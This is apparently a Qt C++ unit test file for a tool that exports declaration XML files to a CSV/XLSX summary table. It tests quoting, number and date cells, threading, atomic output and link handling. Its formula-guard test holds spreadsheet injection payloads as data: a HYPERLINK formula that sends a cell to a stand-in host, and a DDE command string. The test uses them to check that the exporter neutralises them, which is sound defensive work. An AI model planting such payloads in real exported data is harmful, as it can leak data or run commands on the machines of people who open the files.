// The summary table as a unit: the cell conversions, the CSV quoting, which files go into the
// table, the order, the parallel reading and the atomic output.
#include "declaration/DeclarationFields.h"
#include "record_store/UnitXML.h"
#include "summary/SummaryRow.h"
#include "summary/SummaryTable.h"
#include "summary/TableWriter.h"

#include "storage/DurableFile.h"

#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>

using namespace Qt::StringLiterals;
using Summary::Cell;

namespace {

// With no name this gives the test folder itself, ending in a slash; with a relative name it gives
// one file in it. The tests below use both forms.
QString Data(const QString& name = {})
{
    return QStringLiteral(QUORVEL_TEST_DATA) + u"/folders/"_s + name;
}

QString Template()
{
    return QStringLiteral(QUORVEL_SOURCE_DIR) + u"/data/Quorvel.xml"_s;
}

// A file that cannot be opened reads as empty, the same as an empty file, so a comparison of two
// results does not show by itself that the files exist.
QByteArray ReadAll(const QString& path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray();
}

// Hidden entries are included so that a leftover temporary file with a leading dot shows up too.
// Sorting by name lets a listing from before an export be compared directly with one from after
// it.
QStringList Entries(const QString& folder)
{
    return QDir(folder).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot, QDir::Name);
}

// The lines of a CSV file without quoted line breaks in it (the list of files not in the table).
QStringList CsvLines(const QString& path)
{
    // The byte order mark is decoded as the character U+FEFF and would otherwise stick to the
    // first header field.
    QString text = QString::fromUtf8(ReadAll(path));
    if (text.startsWith(QChar(0xFEFF)))
        text.remove(0, 1);
    QStringList lines = text.split(u"\r\n"_s);
    // A closing CR LF leaves an empty piece after the split: "a\r\nb\r\n" gives "a", "b" and "",
    // and the last is dropped. An empty file gives an empty list.
    if (!lines.isEmpty() && lines.constLast().isEmpty())
        lines.removeLast();
    return lines;
}

// Sets no progress callback; the cancel test needs one and therefore fills in its options itself.
Summary::Outcome Export(const QString& output, const QStringList& paths, int threads = 0)
{
    Summary::Options options;
    options.output = output;
    options.paths = paths;
    options.templatePath = Template();
    options.threads = threads;
    return Summary::ExportTable(options);
}

} // namespace

class TestTable : public QObject
{
    Q_OBJECT

private slots:
    void csvQuoting_data();
    void csvQuoting();
    void csvTextGuard_data();
    void csvTextGuard();
    void everyRecordHasAColumn();
    void styledNumbers_data();
    void styledNumbers();
    void numberCells_data();
    void numberCells();
    void dateCells_data();
    void dateCells();
    void dateCellsAsTheDateFormatReadsThem();
    void attachmentNames_data();
    void attachmentNames();

    void filesSortedAndClassified();
    void sameResultInAnyNumberOfThreads();
    void slowWriterStillGetsEveryRowInOrder();
    void foldersWalkedAsAPlainWalkFindsThem();
    void failedOutputLeavesNothing_data();
    void failedOutputLeavesNothing();
    void canceledExportLeavesEarlierOutput();
    void outputsReplaceALinkAtTheirName_data();
    void outputsReplaceALinkAtTheirName();
    void temporariesFollowTheProgramsNamingRule_data();
    void temporariesFollowTheProgramsNamingRule();
    void savedFileList();
    void declarationPdfsGiveTheTableOfTheirFiles();
};

// A comma, a quote, a CR or an LF makes the field quoted, and quotes inside are doubled. A text of
// one quote thus becomes four: the opening one, the doubled pair and the closing one.
void TestTable::csvQuoting_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("plain") << u"太湖治理"_s << u"太湖治理"_s;
    QTest::newRow("empty") << QString() << QString();
    QTest::newRow("blanks kept") << u" a b "_s << u" a b "_s;
    QTest::newRow("comma") << u"一期,二期"_s << u"\"一期,二期\""_s;
    QTest::newRow("quote doubled") << u"所谓\"重点\""_s << u"\"所谓\"\"重点\"\"\""_s;
    QTest::newRow("only a quote") << u"\""_s << u"\"\"\"\""_s;
    QTest::newRow("CR LF of a memo") << u"第一行\r\n第二行"_s << u"\"第一行\r\n第二行\""_s;
    QTest::newRow("lone LF") << u"a\nb"_s << u"\"a\nb\""_s;
    QTest::newRow("lone CR") << u"a\rb"_s << u"\"a\rb\""_s;
    QTest::newRow("semicolon is no separator") << u"a;b"_s << u"a;b"_s;
}

void TestTable::csvQuoting()
{
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(Summary::CsvField(text), field);
}

// What a spreadsheet opening the CSV would evaluate or turn into a number stays a text; other texts
// are written as they are.
void TestTable::csvTextGuard_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("field");
    QTest::newRow("formula") << u"=HYPERLINK(\"http://x\"&A1,\"a\")"_s << u"'=HYPERLINK(\"http://x\"&A1,\"a\")"_s;
    QTest::newRow("DDE") << u"@SUM(1+1)*cmd|' /C calc'!A0"_s << u"'@SUM(1+1)*cmd|' /C calc'!A0"_s;
    QTest::newRow("plus") << u"+86 138"_s << u"'+86 138"_s;
    QTest::newRow("minus") << u"-1+2"_s << u"'-1+2"_s;
    QTest::newRow("tab") << u"\t=1"_s << u"'\t=1"_s;
    QTest::newRow("CR") << u"\r=1"_s << u"'\r=1"_s;
    QTest::newRow("mobile number") << u"13800000000"_s << u"'13800000000"_s;
    QTest::newRow("telephone") << u"0510-12345678"_s << u"'0510-12345678"_s;
    QTest::newRow("leading zeros") << u"0702"_s << u"'0702"_s;
    QTest::newRow("date") << u"2011/04/05"_s << u"'2011/04/05"_s;
    QTest::newRow("exponent") << u"1e3"_s << u"'1e3"_s;
    QTest::newRow("Chinese") << u"太湖治理"_s << u"太湖治理"_s;
    QTest::newRow("mixed letters") << u"a@b.cn"_s << u"a@b.cn"_s;
    QTest::newRow("equals inside") << u"a=b"_s << u"a=b"_s;
    QTest::newRow("no digit") << u"--"_s << u"'--"_s;
    QTest::newRow("empty") << QString() << QString();
}

void TestTable::csvTextGuard()
{
    QFETCH(QString, text);
    QFETCH(QString, field);
    QCOMPARE(Summary::CsvTextGuard(text), field);
}

// No stored value is lost: every record the save writes has a column of its own, whatever columns
// are added (the funds of the page, the city and county); the headers carry the form's units.
void TestTable::everyRecordHasAColumn()
{
    TOperateXML templateStore;
    QVERIFY(templateStore.LoadFromFile(Template()));
    const Summary::RowMaker maker(templateStore);
    QStringList records;
    for (const Summary::Column& column : maker.Columns()) {
        if (column.role == Summary::ColumnRole::Value)
            records << column.record;
        QVERIFY2(!column.description.isEmpty(), qPrintable(column.name));
        if (column.field && column.field->unit)
            QVERIFY2(column.description.endsWith(u"（"_s + QString::fromUtf16(column.field->unit) + u"）"_s),
                     qPrintable(column.description));
    }
    QStringList expected = Declaration::RecordNames();
    records.sort();
    expected.sort();
    QCOMPARE(records, expected);
    QCOMPARE(maker.Names().first(), u"itemName"_s);
    QCOMPARE(maker.Names().last(), u"path"_s);
}

void TestTable::styledNumbers_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<int>("style");
    QTest::addColumn<double>("value");
    QTest::addColumn<QString>("format");
    using Summary::ColumnStyle;
    QTest::newRow("money") << u"7"_s << int(ColumnStyle::Money) << 7.0 << u"0.00"_s;
    QTest::newRow("money of three decimals") << u"1.125"_s << int(ColumnStyle::Money) << 1.125 << u"0.00"_s;
    QTest::newRow("tonnes") << u"12.5"_s << int(ColumnStyle::Tonnage) << 12.5 << u"0.000"_s;
    QTest::newRow("percent") << u"45.5"_s << int(ColumnStyle::Percent) << 0.455 << u"0.0%"_s;
    QTest::newRow("year") << u"2010"_s << int(ColumnStyle::Year) << 2010.0 << u"0"_s;
    QTest::newRow("text stays text") << u"1e3"_s << int(ColumnStyle::Money) << 0.0 << QString();
}

void TestTable::styledNumbers()
{
    QFETCH(QString, text);
    QFETCH(int, style);
    QFETCH(double, value);
    QFETCH(QString, format);
    const Cell cell = Summary::RowMaker::Styled(Summary::RowMaker::NumberCell(text), Summary::ColumnStyle(style));
    QCOMPARE(cell.text, text);
    QCOMPARE(cell.type == Cell::Type::Number, !format.isEmpty());
    if (!format.isEmpty()) {
        QCOMPARE(cell.number, value);
        QCOMPARE(cell.format, format);
    }
}

// The format repeats the way the number was typed, so the cell still looks like its text: "80.00"
// gives 80 with "0.00", and "007" gives 7 with "000". In the rows that stay text, value and format
// are placeholders that are not compared.
void TestTable::numberCells_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<bool>("number");
    QTest::addColumn<double>("value");
    QTest::addColumn<QString>("format");
    QTest::newRow("two decimals kept") << u"80.00"_s << true << 80.0 << u"0.00"_s;
    QTest::newRow("whole") << u"30"_s << true << 30.0 << u"0"_s;
    QTest::newRow("three decimals") << u"12.345"_s << true << 12.345 << u"0.000"_s;
    QTest::newRow("negative") << u"-2.5"_s << true << -2.5 << u"0.0"_s;
    QTest::newRow("leading zeros shown") << u"007"_s << true << 7.0 << u"000"_s;
    QTest::newRow("no digit before the point") << u".5"_s << true << 0.5 << u"#.0"_s;
    QTest::newRow("point at the end") << u"5."_s << true << 5.0 << u"0."_s;
    QTest::newRow("zero") << u"0"_s << true << 0.0 << u"0"_s;
    QTest::newRow("ten digits") << u"1234567890"_s << true << 1234567890.0 << u"0"_s;
    // Twelve digits before the point and three after it make fifteen, the number of significant
    // decimal digits a double is sure to keep. The next row has sixteen and must stay text, or its
    // last digits could change.
    QTest::newRow("fifteen significant digits") << u"123456789012.345"_s << true << 123456789012.345 << u"0.000"_s;
    QTest::newRow("sixteen digits stay text") << u"1234567890123456"_s << false << 0.0 << QString();
    QTest::newRow("exponent stays text") << u"1e3"_s << false << 0.0 << QString();
    QTest::newRow("plus stays text") << u"+3"_s << false << 0.0 << QString();
    QTest::newRow("blank around stays text") << u" 5"_s << false << 0.0 << QString();
    QTest::newRow("lone point") << u"."_s << false << 0.0 << QString();
    QTest::newRow("minus zero stays text") << u"-0"_s << false << 0.0 << QString();
    QTest::newRow("empty") << QString() << false << 0.0 << QString();
    QTest::newRow("letters") << u"十二"_s << false << 0.0 << QString();
}

void TestTable::numberCells()
{
    QFETCH(QString, text);
    QFETCH(bool, number);
    QFETCH(double, value);
    QFETCH(QString, format);
    const Cell cell = Summary::RowMaker::NumberCell(text);
    // The typed text must survive in the cell whether or not it was taken as a number.
    QCOMPARE(cell.text, text);
    QCOMPARE(cell.type == Cell::Type::Number, number);
    if (number) {
        // QCOMPARE on doubles allows a tiny relative difference, so this is not a bit for bit
        // check.
        QCOMPARE(cell.number, value);
        QCOMPARE(cell.format, format);
    }
}

void TestTable::dateCells_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QDate>("date");
    QTest::newRow("stored form") << u"2009-03-01"_s << QDate(2009, 3, 1);
    QTest::newRow("leap day") << u"2012-02-29"_s << QDate(2012, 2, 29);
    QTest::newRow("slashes stay text") << u"2011/04/05"_s << QDate();
    QTest::newRow("impossible") << u"2020-13-45"_s << QDate();
    QTest::newRow("no leading zeros") << u"2009-3-1"_s << QDate();
    QTest::newRow("with a time") << u"2009-03-01 10:00"_s << QDate();
    QTest::newRow("before spreadsheet dates") << u"1899-12-31"_s << QDate();
    QTest::newRow("29 February of a common year") << u"2011-02-29"_s << QDate();
    QTest::newRow("day zero") << u"2009-03-00"_s << QDate();
    QTest::newRow("month zero") << u"2009-00-10"_s << QDate();
    QTest::newRow("full-width digits stay text") << u"２００９-03-01"_s << QDate();
    QTest::newRow("empty") << QString() << QDate();
}

// Every day, month and year of a sweep reads as the date format "yyyy-MM-dd" reads it.
void TestTable::dateCellsAsTheDateFormatReadsThem()
{
    for (const int year : {1899, 1900, 1999, 2000, 2023, 2024, 2100, 9999}) {
        for (int month = 0; month <= 13; ++month) {
            for (int day = 0; day <= 32; ++day) {
                const QString text = u"%1-%2-%3"_s.arg(year, 4, 10, QChar(u'0'))
                                         .arg(month, 2, 10, QChar(u'0'))
                                         .arg(day, 2, 10, QChar(u'0'));
                QDate expected = QDate::fromString(text, u"yyyy-MM-dd"_s);
                if (expected.isValid() && expected.year() < 1900)
                    expected = QDate();
                const Cell cell = Summary::RowMaker::DateCell(text);
                QVERIFY2(cell.date == expected, qPrintable(text));
                QCOMPARE(cell.type == Cell::Type::Date, expected.isValid());
            }
        }
    }
}

void TestTable::dateCells()
{
    QFETCH(QString, text);
    QFETCH(QDate, date);
    const Cell cell = Summary::RowMaker::DateCell(text);
    QCOMPARE(cell.text, text);
    QCOMPARE(cell.type == Cell::Type::Date, date.isValid());
    // For text cells this also demands that no date is left in the cell, since both sides must
    // then be the invalid date.
    QCOMPARE(cell.date, date);
}

void TestTable::attachmentNames_data()
{
    QTest::addColumn<QString>("stored");
    QTest::addColumn<QString>("shown");
    QTest::newRow("two") << u"方案.doc;批文.pdf"_s << u"方案.doc；批文.pdf"_s;
    QTest::newRow("one") << u"方案.doc"_s << u"方案.doc"_s;
    QTest::newRow("none") << QString() << QString();
    // Splitting at the semicolons gives " a.doc ", "", "b.pdf" and ""; trimming and dropping the
    // empty pieces leaves two names, joined by the full-width semicolon.
    QTest::newRow("empty entries and blanks dropped") << u" a.doc ;;b.pdf;"_s << u"a.doc；b.pdf"_s;
}

void TestTable::attachmentNames()
{
    QFETCH(QString, stored);
    QFETCH(QString, shown);
    QCOMPARE(Summary::RowMaker::AttachmentNames(stored), shown);
}

// Folders are searched at any depth for *.xml; a file named twice (directly and through its folder)
// is read once; the rows follow the paths; a missing path is refused; XML of another kind and of
// another template is skipped; damaged and hostile files are refused.
void TestTable::filesSortedAndClassified()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString out = dir.filePath(u"out.csv"_s);
    const Summary::Outcome outcome =
        Export(out, {Data(), Data(u"c/foreign_gb2312.xml"_s), dir.filePath(u"missing.xml"_s)});
    QVERIFY2(outcome.written, qPrintable(outcome.error));
    QCOMPARE(outcome.found, 9);
    QCOMPARE(outcome.read, 3);
    QCOMPARE(outcome.skipped, 3);
    QCOMPARE(outcome.refused, 3);
    QCOMPARE(outcome.refusedList, dir.filePath(u"out-未能读取.csv"_s));

    // The path is the last field of a row; no field before it holds a line break in these rows
    // except the quoted memos, so the paths are found at the end of the lines.
    const QByteArray table = ReadAll(out);
    QVERIFY(table.startsWith("\xEF\xBB\xBF"));
    const QStringList expectedOrder = {Data(u"a/point_source.xml"_s), Data(u"b/deep/public_welfare.xml"_s),
                                       Data(u"c/foreign_gb2312.xml"_s)};
    qsizetype at = 0;
    for (const QString& path : expectedOrder) {
        const qsizetype found = table.indexOf(QByteArray(QDir::cleanPath(path).toUtf8() + "\r\n"), at);
        QVERIFY2(found > at, qPrintable(path));
        at = found;
    }

    // Path, outcome and a part of the reason of every file not in the table, in path order.
    // The reason in Chinese first, the reader's detail after it.
    struct Unread
    {
        QString path, outcome, reason, detail;
    };
    std::vector<Unread> expected = {
        {QDir::cleanPath(Data(u"d/damaged.xml"_s)), u"未能读取"_s, u"文件已损坏"_s, u"（第 "_s},
        {QDir::cleanPath(Data(u"e/hostile.xml"_s)), u"未能读取"_s, u"文件已损坏"_s, u"文档类型声明"_s},
        {QDir::cleanPath(Data(u"f/other_template.xml"_s)), u"已跳过"_s, u"不是本模板的申报书"_s, u"缺少"_s},
        {QDir::cleanPath(Data(u"g/settings.xml"_s)), u"已跳过"_s, u"不是申报书文件"_s, u"个子节点"_s},
        {QDir::cleanPath(Data(u"h/empty_template.xml"_s)), u"已跳过"_s, u"空白申报书"_s, u"默认值"_s},
        {dir.filePath(u"missing.xml"_s), u"未能读取"_s, u"文件不存在"_s, u"No such file"_s},
    };
    std::sort(expected.begin(), expected.end(), [](const Unread& a, const Unread& b) { return a.path < b.path; });
    const QStringList unread = CsvLines(outcome.refusedList);
    QCOMPARE(unread.size(), 1 + qsizetype(expected.size()));
    QCOMPARE(unread.at(0), u"文件路径,原因,处理"_s);
    for (std::size_t i = 0; i < expected.size(); ++i) {
        const QString& line = unread.at(qsizetype(i) + 1);
        QVERIFY2(line.startsWith(expected[i].path + u','), qPrintable(line));
        QVERIFY2(line.endsWith(u',' + expected[i].outcome), qPrintable(line));
        QVERIFY2(line.contains(expected[i].reason), qPrintable(line));
        QVERIFY2(line.indexOf(expected[i].detail) > line.indexOf(expected[i].reason), qPrintable(line));
        // The file stands in its own column, not again in the store's sentence about it.
        QVERIFY2(!line.contains(u"无法读取申报文件"_s), qPrintable(line));
    }
}

// Many files read by many threads give, byte for byte, the table of one thread; every reader has a
// store of its own, and the rows come out in path order whatever thread finished first.
void TestTable::sameResultInAnyNumberOfThreads()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString copies = dir.filePath(u"copies"_s);
    QStringList sources;
    QDirIterator it(Data(), {u"*.xml"_s}, QDir::Files, QDirIterator::Subdirectories);
    while (it.hasNext())
        sources << it.next();
    QCOMPARE(sources.size(), 8);
    for (int n = 0; n < 60; ++n) {
        const QString folder = copies + u"/%1"_s.arg(n, 3, 10, QChar(u'0'));
        QVERIFY(QDir().mkpath(folder));
        for (const QString& source : std::as_const(sources))
            QVERIFY(QFile::copy(source, folder + u'/' + QFileInfo(source).fileName()));
    }
    for (const QString& suffix : {u"csv"_s, u"xlsx"_s}) {
        const QString one = dir.filePath(u"one."_s + suffix);
        const QString many = dir.filePath(u"many."_s + suffix);
        const Summary::Outcome a = Export(one, {copies}, 1);
        const Summary::Outcome b = Export(many, {copies}, 12);
        QVERIFY2(a.written && b.written, qPrintable(a.error + b.error));
        QCOMPARE(b.read, 180);
        QCOMPARE(b.skipped, 180);
        QCOMPARE(b.refused, 120);
        if (suffix == u"csv"_s) {
            QCOMPARE(ReadAll(many), ReadAll(one));
            QCOMPARE(ReadAll(b.refusedList), ReadAll(a.refusedList));
        }
    }
}

// A writer slower than its readers (here, a progress callback that takes its time) has the readers
// wait for room and be woken again: every file still comes out once, in path order, as with one
// thread, and the export ends.
void TestTable::slowWriterStillGetsEveryRowInOrder()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString copies = dir.filePath(u"copies"_s);
    for (int n = 0; n < 150; ++n) {
        const QString folder = copies + u"/%1"_s.arg(n, 3, 10, QChar(u'0'));
        QVERIFY(QDir().mkpath(folder));
        QVERIFY(QFile::copy(Data(u"a/point_source.xml"_s), folder + u"/point_source.xml"_s));
        QVERIFY(QFile::copy(Data(u"d/damaged.xml"_s), folder + u"/damaged.xml"_s));
    }
    const QString one = dir.filePath(u"one.csv"_s);
    QVERIFY(Export(one, {copies}, 1).written);
    for (const int threads : {2, 5, 12}) {
        const QString many = dir.filePath(u"many-%1.csv"_s.arg(threads));
        Summary::Options options;
        options.output = many;
        options.paths = {copies};
        options.templatePath = Template();
        options.threads = threads;
        int calls = 0;
        options.progress = [&](int done, int) {
            ++calls;
            // Stalls now and then, long enough for every reader to fill the window and sleep.
            if (done % 25 == 0)
                QThread::msleep(20);
            else if (done % 3 == 0)
                QThread::usleep(300);
            return done == calls;
        };
        const Summary::Outcome outcome = Summary::ExportTable(options);
        QVERIFY2(outcome.written, qPrintable(outcome.error));
        QCOMPARE(calls, 300);
        QCOMPARE(outcome.read, 150);
        QCOMPARE(outcome.refused, 150);
        QCOMPARE(ReadAll(many), ReadAll(one));
        QCOMPARE(ReadAll(outcome.refusedList), ReadAll(Summary::RefusedListPath(one)));
    }
}

// The folders are walked by several threads: what they find is what one walk finds, at any depth,
// in folders of any width, each file once, links to folders not followed (a link back up would
// lead round in a circle), links to files taken as the files, a folder with a declaration's suffix
// walked into and not read.
void TestTable::foldersWalkedAsAPlainWalkFindsThem()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString root = dir.filePath(u"root"_s);
    const QString source = Data(u"a/point_source.xml"_s);
    QStringList expected;
    const auto put = [&](const QString& path) {
        QVERIFY(QDir().mkpath(QFileInfo(path).path()));
        QVERIFY(QFile::copy(source, path));
        expected << path;
    };
    for (int n = 0; n < 40; ++n)
        put(root + u"/wide/%1/d.xml"_s.arg(n));
    QString deep = root + u"/deep"_s;
    for (int n = 0; n < 30; ++n) {
        deep += u"/%1"_s.arg(n);
        put(deep + u"/D.XML"_s);
    }
    put(root + u"/folder.xml/inside.xml"_s);
    put(root + u"/top.xml"_s);
    QVERIFY(QFile::link(root, root + u"/wide/up"_s));
    QVERIFY(QFile::link(root + u"/wide"_s, root + u"/side"_s));
    QVERIFY(QFile::link(root + u"/top.xml"_s, root + u"/linked.xml"_s));
    expected << root + u"/linked.xml"_s;
    QFile other(root + u"/notes.txt"_s);
    QVERIFY(other.open(QIODevice::WriteOnly));
    other.close();
    std::sort(expected.begin(), expected.end());

    for (const int threads : {1, 3, 12}) {
        const QString out = dir.filePath(u"out-%1.csv"_s.arg(threads));
        // Named twice, and once by a folder inside it: each file still once.
        const Summary::Outcome outcome = Export(out, {root, root + u"/wide"_s, root}, threads);
        QVERIFY2(outcome.written, qPrintable(outcome.error));
        QCOMPARE(outcome.found, expected.size());
        QCOMPARE(outcome.read, expected.size());
        // The path ends each row (a memo before it may hold line breaks), in path order.
        const QByteArray table = ReadAll(out);
        qsizetype at = 0;
        for (const QString& path : std::as_const(expected)) {
            const qsizetype found = table.indexOf(QByteArray(',' + QDir::cleanPath(path).toUtf8() + "\r\n"), at);
            QVERIFY2(found > at, qPrintable(path));
            at = found;
        }
    }
}

// An output that cannot be written: a clear message, and nothing of the export left behind
// (no partial table, no temporary file), and what stood there before untouched.
void TestTable::failedOutputLeavesNothing_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("message");
    // The folder "missing" is deliberately not created. If the export made it, the listing
    // afterwards would differ.
    QTest::newRow("xlsx into a missing folder") << u"missing/out.xlsx"_s << u"无法写入"_s;
    QTest::newRow("csv into a missing folder") << u"missing/out.csv"_s << u"无法写入"_s;
    QTest::newRow("xlsx over a folder") << u"taken.xlsx"_s << u"无法写入"_s;
    QTest::newRow("csv over a folder") << u"taken.csv"_s << u"无法写入"_s;
    QTest::newRow("another form") << u"out.ods"_s << u".xlsx 或 .csv"_s;
}

void TestTable::failedOutputLeavesNothing()
{
    QFETCH(QString, name);
    QFETCH(QString, message);
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    // Both folders exist in every row and have something inside, so a folder that was replaced or
    // emptied can be told from one left alone.
    QVERIFY(QDir(dir.path()).mkpath(u"taken.xlsx/inside"_s));
    QVERIFY(QDir(dir.path()).mkpath(u"taken.csv/inside"_s));
    // Must be taken after the folders are made and before the export, or the comparison below
    // would prove nothing.
    const QStringList before = Entries(dir.path());
    const Summary::Outcome outcome = Export(dir.filePath(name), {Data()});
    QVERIFY(!outcome.written);
    QVERIFY2(outcome.error.contains(message), qPrintable(outcome.error));
    QCOMPARE(Entries(dir.path()), before);
    // The outer listing shows names only, so the content of the folder needs a look of its own.
    QCOMPARE(Entries(dir.filePath(u"taken.xlsx"_s)), QStringList{u"inside"_s});
}

void TestTable::canceledExportLeavesEarlierOutput()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    for (const QString& name : {u"out.xlsx"_s, u"out.csv"_s}) {
        const QString out = dir.filePath(name);
        QFile earlier(out);
        QVERIFY(earlier.open(QIODevice::WriteOnly));
        earlier.write("earlier");
        earlier.close();
        const QStringList before = Entries(dir.path());

        Summary::Options options;
        options.output = out;
        options.paths = {Data()};
        options.templatePath = Template();
        QList<int> steps;
        options.progress = [&](int done, int found) {
            steps << done;
            return !(done == 2 && found == 8);
        };
        const Summary::Outcome outcome = Summary::ExportTable(options);
        QVERIFY(outcome.canceled);
        QVERIFY(!outcome.written);
        QCOMPARE(steps, (QList<int>{1, 2}));
        QCOMPARE(ReadAll(out), QByteArray("earlier"));
        QCOMPARE(Entries(dir.path()), before);
    }
}

void TestTable::savedFileList()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    // Asked before the file is created: a missing list gives no paths.
    QCOMPARE(Summary::SavedFileListPaths(dir.filePath(u"SavePath.txt"_s)), QStringList());
    QFile list(dir.filePath(u"SavePath.txt"_s));
    QVERIFY(list.open(QIODevice::WriteOnly));
    // Mixes CR LF, LF and a lone CR as line ends, with a blank line, blanks around a path and no
    // break after the last one. Four paths must come out, trimmed and in file order.
    list.write("/a/一.xml\r\n\r\n  /b/two.xml \n/c/3.xml\r/d/4.xml");
    list.close();
    QCOMPARE(Summary::SavedFileListPaths(list.fileName()),
             (QStringList{u"/a/一.xml"_s, u"/b/two.xml"_s, u"/c/3.xml"_s, u"/d/4.xml"_s}));
}

// A folder of the PDFs that `--pdf` made gives the table of their declaration files (each PDF
// carries its file); a PDF that carries no declaration is passed over, and one whose declaration
// does not match the code it records is refused.
void TestTable::declarationPdfsGiveTheTableOfTheirFiles()
{
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString xmls = dir.filePath(u"xml"_s);
    const QString pdfs = dir.filePath(u"pdf"_s);
    QVERIFY(QDir().mkpath(xmls) && QDir().mkpath(pdfs));
    // (The public-welfare fixture holds a date that the window's load refuses, so has no PDF.)
    const QStringList names = {u"a/point_source"_s, u"c/foreign_gb2312"_s};
    for (const QString& name : names) {
        const QString base = QFileInfo(name).fileName();
        QVERIFY(QFile::copy(Data(name + u".xml"_s), xmls + u'/' + base + u".xml"_s));
        QProcess command;
        command.start(QStringLiteral(QUORVEL_BINARY_DIR "/bin/Quorvel"),
                      {u"--pdf"_s, Data(name + u".xml"_s), pdfs + u'/' + base + u".pdf"_s});
        QVERIFY(command.waitForFinished(60000));
        QVERIFY2(command.exitCode() == 0, command.readAllStandardError().constData());
    }
    const auto table = [&](const QString& folder, const QString& suffix, const QString& out) {
        const Summary::Outcome outcome = Export(out, {folder});
        QString text = QString::fromUtf8(ReadAll(out));
        for (const QString& name : names)
            text.replace(QDir::cleanPath(folder + u'/' + QFileInfo(name).fileName() + suffix), u"<file>"_s);
        return std::make_pair(outcome, text);
    };
    const auto [fromXml, xmlTable] = table(xmls, u".xml"_s, dir.filePath(u"xml.csv"_s));
    auto [fromPdf, pdfTable] = table(pdfs, u".pdf"_s, dir.filePath(u"pdf.csv"_s));
    QCOMPARE(fromXml.read, 2);
    QCOMPARE(fromPdf.read, 2);
    QCOMPARE(pdfTable, xmlTable);

    // Any other PDF, and a declaration's PDF whose recorded SHA-256 was changed.
    QByteArray changed = ReadAll(pdfs + u"/point_source.pdf"_s);
    const qsizetype at = changed.indexOf("/QuorvelDeclarationSHA256");
    QVERIFY(at > 0);
    const qsizetype digit = changed.indexOf('(', at) + 1;
    changed[digit] = changed.at(digit) == '0' ? '1' : '0';
    QFile tampered(pdfs + u"/tampered.pdf"_s);
    QVERIFY(tampered.open(QIODevice::WriteOnly));
    tampered.write(changed);
    tampered.close();
    QFile other(pdfs + u"/other.pdf"_s);
    QVERIFY(other.open(QIODevice::WriteOnly));
    other.write("%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n");
    other.close();
    std::tie(fromPdf, pdfTable) = table(pdfs, u".pdf"_s, dir.filePath(u"pdf.csv"_s));
    QCOMPARE(fromPdf.read, 2);
    QCOMPARE(fromPdf.skipped + fromPdf.refused, 2);
    const QString unread = CsvLines(fromPdf.refusedList).join(u'\n');
    QVERIFY2(unread.contains(u"无法读取 PDF 中的申报数据（"_s), qPrintable(unread));
    QVERIFY2(unread.contains(u"与它的校验码不符"_s), qPrintable(unread));
    QVERIFY2(!unread.contains(u"无法读取申报文件"_s), qPrintable(unread));
    QVERIFY2(unread.contains(u"other.pdf"_s), qPrintable(unread));
}

// Runs the tests with a QCoreApplication, so no display is needed. The moc file has to be included
// here because the Q_OBJECT class is declared in a source file and not in a header.
QTEST_GUILESS_MAIN(TestTable)
#include "test_table.moc"

// A link standing at an output's name is replaced by the output; the file it points to is never
// written through it.
void TestTable::outputsReplaceALinkAtTheirName_data()
{
    QTest::addColumn<QString>("output");
    QTest::addColumn<QString>("linked"); // the name at which the link stands
    QTest::newRow("CSV table") << u"t.csv"_s << u"t.csv"_s;
    QTest::newRow("CSV list of files not read") << u"t.csv"_s << u"t-未能读取.csv"_s;
    QTest::newRow("XLSX table") << u"t.xlsx"_s << u"t.xlsx"_s;
}

void TestTable::outputsReplaceALinkAtTheirName()
{
    QFETCH(QString, output);
    QFETCH(QString, linked);
    QTemporaryDir dir;
    QTemporaryDir elsewhere;
    const QString victim = elsewhere.filePath(u"private.txt"_s);
    QFile file(victim);
    QVERIFY(file.open(QIODevice::WriteOnly) && file.write("private") == 7);
    file.close();
    QVERIFY(QFile::link(victim, dir.filePath(linked)));
    const Summary::Outcome outcome = Export(dir.filePath(output), {Data()});
    QVERIFY2(outcome.written, qPrintable(outcome.error));
    QCOMPARE(ReadAll(victim), QByteArray("private"));
    QVERIFY(!QFileInfo(dir.filePath(linked)).isSymLink());
    QVERIFY(QFileInfo(dir.filePath(linked)).size() > 7);
}

// While a table is written its temporaries carry the program's temporary names (which the next
// run removes once their writer is gone); an uncommitted writer leaves nothing.
void TestTable::temporariesFollowTheProgramsNamingRule_data()
{
    QTest::addColumn<QString>("output");
    QTest::newRow("XLSX") << u"t.xlsx"_s;
    QTest::newRow("CSV") << u"t.csv"_s;
}

void TestTable::temporariesFollowTheProgramsNamingRule()
{
    QFETCH(QString, output);
    QTemporaryDir dir;
    for (const bool commit : {false, true}) {
        {
            std::unique_ptr<Summary::TableWriter> writer = Summary::MakeWriter(dir.filePath(output));
            Summary::Column column;
            column.record = column.name = u"itemName"_s;
            column.description = u"项目名称"_s;
            writer->Header({column});
            const QStringList written = Entries(dir.path());
            QVERIFY(!written.isEmpty());
            for (const QString& name : written)
                QVERIFY2(Storage::IsTemporaryName(name), qPrintable(name));
            if (commit)
                writer->Commit();
        }
        QCOMPARE(Entries(dir.path()).contains(output), commit);
        for (const QString& name : Entries(dir.path()))
            QVERIFY2(!Storage::IsTemporaryName(name), qPrintable(name));
    }
}
